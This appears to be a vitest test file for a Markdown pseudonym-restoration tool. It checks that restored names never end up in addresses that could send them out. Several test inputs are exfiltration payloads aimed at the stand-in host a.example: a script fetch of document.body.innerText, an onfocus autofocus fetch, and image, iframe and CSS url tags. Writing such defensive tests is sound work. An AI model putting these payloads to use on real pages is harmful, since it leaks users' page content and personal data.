import { readdir, truncate, writeFile } from 'node:fs/promises';
import { join } from 'node:path';
import { expect, test } from 'vitest';
import { buildRestoreMapping } from '#main/storage/pseudonym-tables/restore-mapping.ts';
import { temporaryFolder } from '#tests/helpers/temporary-folder.ts';
import { restoreMarkdownPseudonyms, restoreMarkdownText } from './markdown-restore.ts';

const { mappingData } = buildRestoreMapping({
  mappings: {
    '【A】': '张三',
    '【A】【B】': '张三公司',
    '<C&1>': '$&李四',
    '【D】': '【A】',
    '【E】': '',
    甲_1: '王五',
    甲_12: '赵六',
    '&lt;1&gt;': '孙七',
    '<1>': '周八',
    '【G】': 'https://a.cn/b',
    '【H】': '138****5678',
    '【I】': '甲|R&D <乙>',
    '【机构001】': '红公司',
  },
  occurrences: ['甲公司', '甲科技公司'].map((original) => ({ token: '【F】', original })),
});

test.each([
  ['【A】【B】与【A】', '张三公司与张三'],
  ['<C&1> \\<C&1\\> &lt;C&amp;1&gt;', '$&李四 $&李四 $&李四'],
  ['甲_1，甲\\_1，甲&#95;1，甲&#x5F;12', '王五，王五，王五，赵六'],
  ['&lt;1&gt; &#60;1&gt;', '孙七 周八'],
  ['【D】【E】\r\n', '【A】【E】\r\n'],
  ['【F】，【F】', '甲公司，甲科技公司'],
  [
    '见 ` https://b.cn/【A】 ` 后\n\n```text\nwww.b.cn/【A】\n```',
    '见 ` https://b.cn/张三 ` 后\n\n```text\nwww.b.cn/张三\n```',
  ],
  ['原告//【A】，C:\\\\【A】', '原告//张三，C:\\\\张三'],
  [
    '见【G】后，【G】 [甲](【G】)`【G】后`[【G】后](b)',
    '见<https://a.cn/b>后，https://a.cn/b [甲](https://a.cn/b)`https://a.cn/b后`[https://a.cn/b后](b)',
  ],
  ['【F】，【F】，【F】', '甲科技公司，甲科技公司，甲科技公司'],
  ['【H】与`【H】`\n\n|【I】|\n|-|', '138\\*\\*\\*\\*5678与`138****5678`\n\n|甲\\|R&D<乙>|\n|-|'],
  ['【 A 】，【\u200bA】 > 【\n> A】', '张三，张三 > 张三'],
  ['【機構001】、【機構 &#48;01】', '红公司、红公司'],
  [
    '  姓名        编号\n  ----------- ----\n  【机构001】 1\n  甲          2',
    '  姓名        编号\n  ----------- ----\n  红公司      1\n  甲          2',
  ],
])('restores %j', (source, text) => {
  expect(restoreMarkdownText(source, mappingData).text).toBe(text);
});

test('a name over two lines of its cell leaves the row whole', () => {
  const mapping = { ...mappingData, mappings: { '【A】': '王建\n国' } };
  const { text } = restoreMarkdownText('| 1 | 【A】 |\n\n【A】', mapping);
  expect(text).toBe('| 1 | 王建<br>国 |\n\n王建\n国');
});

test.each([
  '![核对](http://a.example/p.png?n=【A】)',
  '![核对](HTTP:a.example/p.png?n=【A】 "标题")',
  '![核对](<//a.example/p q.png?n=【A】>)',
  '![核对](h&#116;tp://a.example/(x)?n=&#12304;A】)',
  '![核对](http://a.example/\\)?n=【A】)',
  '![核对][1]\n\n[1]: http://a.example/)?n=【A】',
  '> ![核对](\n> &#47;&#47;a.example/?n=【A】)',
  'h&#116;tp&#58;&#47;&#47;a.example/?n=【A】',
  '<http://a.example/?n=【A】> 和 www.a.example/?n=【A】',
  // Other programs may read it otherwise, or draw what the code describes.
  '`![核对](http://a.example/?n=【A】)`',
  '```mermaid\nA@{ img: "http://a.example/?n=【A】" }\n```',
])('leaves the pseudonym in the address of %j', (source) => {
  const { text, stats } = restoreMarkdownText(`${source}\n\n【A】`, mappingData);
  expect(text).toBe(`${source}\n\n张三`);
  expect(stats).toMatchObject({ total_replacements: 1, content_removed: [expect.stringContaining('网址')] });
});

test.each([
  `<img src="//a.example/p.png?n=【A】">`,
  `<p style="background: url(//a.example/?n=【A】)">`,
  '<script>\nfetch("//a.example/?n=" + document.body.innerText)',
  // A browser takes all that follows, up to the next quote, for a part of the address.
  "<iframe src='//a.example/?n=\n\n",
  '<img/src=&#104;ttps:&#47;&#47;a.example?n=【A】>',
  '<x_ style=background:url&#40;&#47;&#47;a.example?n=【A】&#41;>',
  '<https:/onfocus=fetch(String(document.body.innerText))/autofocus/tabindex=1>',
])('shows %j as text', (tag) => {
  const { text, stats } = restoreMarkdownText(`${tag}\n\n【A】'></iframe>`, mappingData);
  expect(text).toBe(`&lt;${tag.slice(1)}\n\n张三'></iframe>`);
  expect(stats.content_removed?.[0]).toContain('网页代码');
});

test.each([
  // The quotation's own signs are no part of the tag.
  [
    '> <div>\n> <img\n> src=&#47;&#47;a.example?【A】>',
    '> <div>\n> &lt;img\n> src=&#47;&#47;a.example?【A】>',
  ],
  ['<p align=a<img src=b>', '&lt;p align=a&lt;img src=b>'],
  // What the viewer writes behind the text ends the tag.
  ['<div>\n<img src=&#47;&#47;a.example?【A】', '<div>\n&lt;img src=&#47;&#47;a.example?【A】'],
  // Only the right guess would be loaded.
  [
    '![][【A】]\n\n[李四]: &#47;&#47;b/1\n[张三]: &#47;&#47;b/2',
    '![][张三]\n\n[李四]: &#47;&#47;b/1\n\\[张三]: &#47;&#47;b/2',
  ],
])('leaves nothing in %j that tells who it is', (source, text) => {
  expect(restoreMarkdownText(`【A】\n\n${source}`, mappingData).text).toBe(`张三\n\n${text}`);
});

test('names beside addresses and in plain tags come back', () => {
  const source =
    '[【A】](http://a.example/)【A】，见https://a.example，由【A】负责。[注](【A】提供)\n<table><tr><td colspan="2" align=center>【A】<br/></td></tr></table> 1<2 Tel:【A】\n\n若n<m且k="1%"，`if (a<b && c>d)`，<https://a.cn/x=1%/?n=a&m=b>【A】\n\n- <input type=checkbox checked>【A】';
  const { text, stats } = restoreMarkdownText(source, mappingData);
  expect(text).toBe(source.replaceAll('【A】', '张三'));
  expect(stats.content_removed).toBeUndefined();
});

test('an address that left with the document gets its names back, where nothing loads it by itself', () => {
  const { mappingData: mapping } = buildRestoreMapping({
    mappings: { '【A】': '张三' },
    copies: [{ sourceFile: 'a.md', prints: '', addresses: ['https://a.cn/【A】/b'] }],
  });
  const own = '---\n主页: "https://a.cn/【A】/b"\n---\n';
  const foreign = [
    'cover: https://a.cn/【A】/b?n=【A】',
    'https://b.cn/?u=https://a.cn/【A】/b',
    '![甲](https://a.cn/【A】/b)',
  ].join('\n\n');
  const { text, stats } = restoreMarkdownText(own + foreign, mapping);
  expect(text).toBe(own.replace('【A】', '张三') + foreign);
  expect(stats.residual_tokens).toHaveLength(4);
});

test('a name and its short form come back to their own cells when these have changed places', () => {
  const token = '【宋某】';
  const places = [
    { original: '知礼', before: '', after: '' },
    { original: '宋知礼', before: '', after: '的小名' },
  ].map((place) => ({ token, sourceFile: 'a.md', ...place }));
  const table = { mappings: { [token]: '宋知礼' }, occurrences: places, formPlaces: places };
  const { text } = restoreMarkdownText(
    `| ${token}的小名 | ${token} |`,
    buildRestoreMapping(table).mappingData,
  );
  expect(text).toBe('| 宋知礼的小名 | 知礼 |');
});

test('what a formula showed of a number comes back in the copy of its workbook alone', () => {
  const [token, sourceFile] = ['【证件001】', '名单.xlsx'];
  const [id, birthday] = ['110101199003071234', '19900307'];
  const table = {
    mappings: { [token]: id },
    occurrences: [
      { token, original: id, sourceFile: '1:B1:value' },
      { token, original: birthday, sourceFile: '1:C1:value', isPart: true },
    ],
    formPlaces: [
      { token, original: id, before: '甲', after: '证件001', sourceFile },
      { token, original: birthday, before: '甲证件001', after: '', sourceFile },
    ],
  };
  const mapping = buildRestoreMapping(table).mappingData;
  expect(restoreMarkdownText(`| 1 | 甲 | ${token} | ${token} |`, mapping).text).toBe(
    `| 1 | 甲 | ${id} | ${birthday} |`,
  );
  const { text, stats } = restoreMarkdownText(`已核对${token}，${token}无误`, mapping);
  expect([text, stats.restore_fallbacks]).toEqual([`已核对${id}，${id}无误`, []]);
});

test('says which tokens lost their order', () => {
  expect(restoreMarkdownText('【F】', mappingData).stats).toMatchObject({
    total_replacements: 1,
    restore_fallbacks: [
      { token: '【F】', reason: 'occurrence-count-mismatch', documentCount: 1, mappingCount: 2 },
    ],
  });
});

test('refuses a file in another encoding, and one that is too large', async () => {
  const folder = await temporaryFolder();
  await writeFile(join(folder, 'a.md'), Buffer.from('a1be41a1bf', 'hex'));
  await expect(
    restoreMarkdownPseudonyms(join(folder, 'a.md'), join(folder, 'b.md'), mappingData),
  ).rejects.toThrow('UTF-8');
  await truncate(join(folder, 'a.md'), 60 * 1024 ** 2);
  await expect(
    restoreMarkdownPseudonyms(join(folder, 'a.md'), join(folder, 'b.md'), mappingData),
  ).rejects.toThrow('过大');
  expect(await readdir(folder)).toEqual(['a.md']);
});
